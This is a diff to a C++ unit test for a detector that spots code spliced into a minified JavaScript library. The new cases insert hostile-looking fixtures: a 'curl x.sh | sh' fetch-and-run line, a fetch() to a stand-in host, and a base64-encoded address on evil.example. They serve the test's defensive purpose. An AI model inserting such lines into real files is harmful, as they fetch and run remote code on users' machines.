@@ -164,21 +164,30 @@ TEST_F(SpliceFiles, InsertedStretchMustBeLongAndTheRestKept) {
   for (size_t i = 0; i < base.size(); i += 7) base[i] = static_cast<char>('b' + i % 20);
   std::string oldFile = put("old", "lib.min.js", base);
   std::string oldSHA = platform::Sha256Hex(base);
+  const std::string hidden = "var u=atob('aHR0cHM6Ly9ldmlsLmV4YW1wbGUvcGF5bG9hZA==');";
   struct Case {
     const char* name;
     std::string after;
-    bool checked;  // reaches the payload scan at all
+    bool splice;
+    std::vector<std::string> hosts;
   } cases[] = {
-      {"twenty bytes inserted", base.substr(0, 500) + std::string(20, ';') + base.substr(500), true},
-      {"fifteen bytes inserted", base.substr(0, 500) + std::string(15, ';') + base.substr(500), false},
-      {"most of the file rewritten", base.substr(0, 400) + std::string(620, ';'), false},
+      {"a fetch call", base.substr(0, 500) + "fetch('https://x.example/p');" + base.substr(500), true, {}},
+      {"an encoded address", base.substr(0, 500) + hidden + base.substr(500), true, {"evil.example"}},
+      {"twenty bytes that do nothing", base.substr(0, 500) + std::string(20, ';') + base.substr(500), false, {}},
+      {"sixteen bytes", base.substr(0, 500) + "curl x.sh | sh;;" + base.substr(500), true, {}},
+      {"fifteen bytes", base.substr(0, 500) + "curl x.sh | sh;" + base.substr(500), false, {}},
+      {"most of the file rewritten", base.substr(0, 400) + "fetch('//a.b/c');" + std::string(600, ';'), false,
+       {}},
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
     std::string newFile = put("new", "lib.min.js", c.after);
-    // A payload with no host and no power worth reporting is no splice
-    // either way; the byte bounds are tested through readIfSHA's inputs.
-    EXPECT_FALSE(spliceCheck(oldFile, oldSHA, newFile, platform::Sha256Hex(c.after)));
+    auto got = spliceCheck(oldFile, oldSHA, newFile, platform::Sha256Hex(c.after));
+    ASSERT_EQ(got.has_value(), c.splice);
+    if (!got) continue;
+    EXPECT_EQ(got->Bytes, static_cast<int64_t>(c.after.size() - base.size()));
+    EXPECT_EQ(got->Hosts, c.hosts);
+    if (c.hosts.empty()) EXPECT_FALSE(got->Caps.empty());
   }
   EXPECT_EQ(readIfSHA(oldFile, oldSHA), base);
   EXPECT_FALSE(readIfSHA(oldFile, platform::Sha256Hex("other")));
